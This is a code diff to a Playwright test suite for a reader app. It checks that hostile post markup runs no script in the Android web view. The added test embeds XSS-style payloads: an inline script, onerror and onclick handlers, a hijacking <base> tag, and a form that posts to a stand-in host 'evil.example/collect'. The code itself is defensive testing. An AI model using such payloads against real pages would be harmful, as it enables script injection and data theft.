@@ -5,8 +5,9 @@ import type { Browser, BrowserContext, Frame, Page } from 'playwright-core';
 import { EmbeddedFonts } from '@/data/embedded_fonts';
 import { WebStyle } from '@/data/web_style';
 import { installMemoryPlatform } from '@/platform/memory';
+import { readerDocument } from '@/web/reader_document';
 
-import { launchChromium, openContext, ORIGIN, type Served, tapInFrame } from './harness';
+import { launchChromium, openAsNative, openContext, ORIGIN, type Served, tapInFrame } from './harness';
 
 // Hostile posts in the browser build's reader, hosted by the app's own modules (the iframe web
 // view, the reader's link rule, the address guard and the browser's window opening) in a page of
@@ -216,8 +217,10 @@ test('a style sheet that closes its element opens no script in the document', as
 
 // What a post's markup may try once it is in the document: the reader's content policy lets only
 // the reader's own scripts run, and none of these reaches the frame, the app or its storage.
+const ran = (name: string) => `window.__ran=(window.__ran||'')+'${name}';${MARK(name)}`;
+const readerDocumentFor = (body: string) => readerDocument(hostileHead, body, false, '');
+
 describe('under the content policy a post runs no script of its own', () => {
-  const ran = (name: string) => `window.__ran=(window.__ran||'')+'${name}';${MARK(name)}`;
   test.each([
     ['an inline script', `<script>${ran('inline')}</script>`],
     ['an inline handler on a broken image', `<img src="/missing.png" onerror="${ran('onerror')}">`],
@@ -254,6 +257,31 @@ describe('under the content policy a post runs no script of its own', () => {
       expect(await r.frame.$eval('#x', (a) => (a as HTMLAnchorElement).href)).toBe(`${ORIGIN}/2024/03/next/`);
     } finally {
       await r.context.close();
+    }
+  });
+
+  // The same document as the Android web view shows it: at the site's address, the base given by
+  // the view rather than by an element, the bridge speaking to a native port.
+  test('in the Android web view alike: no script, handler or form of the post, no <base> of its own', async () => {
+    const body =
+      `<base href="https://evil.example/"><p><a id="x" href="/2024/03/next/">下一篇</a></p>` +
+      `<script>${ran('inline')}</script><img src="/missing.png" onerror="${ran('onerror')}">` +
+      `<p id="t" onclick="${ran('onclick')}">点这里</p>` +
+      `<form action="https://evil.example/collect"><button id="send">提交</button></form>`;
+    const { context, page, messages } = await openAsNative(browser, readerDocumentFor(body), ['QelmDiag']);
+    try {
+      await page.click('#t');
+      await page.click('#send', { noWaitAfter: true });
+      await settle(page);
+      expect(
+        await page.evaluate(() => [location.href, (window as unknown as { __ran?: string }).__ran ?? null]),
+      ).toEqual([`${ORIGIN}/`, null]);
+      expect(await page.$eval('#x', (a) => (a as HTMLAnchorElement).href)).toBe(`${ORIGIN}/2024/03/next/`);
+      expect((await messages()).filter((m) => m.qelm === 'channel').map((m) => m.message)).toEqual([
+        expect.stringMatching(/^阅读器 \| 样式/),
+      ]);
+    } finally {
+      await context.close();
     }
   });
 });
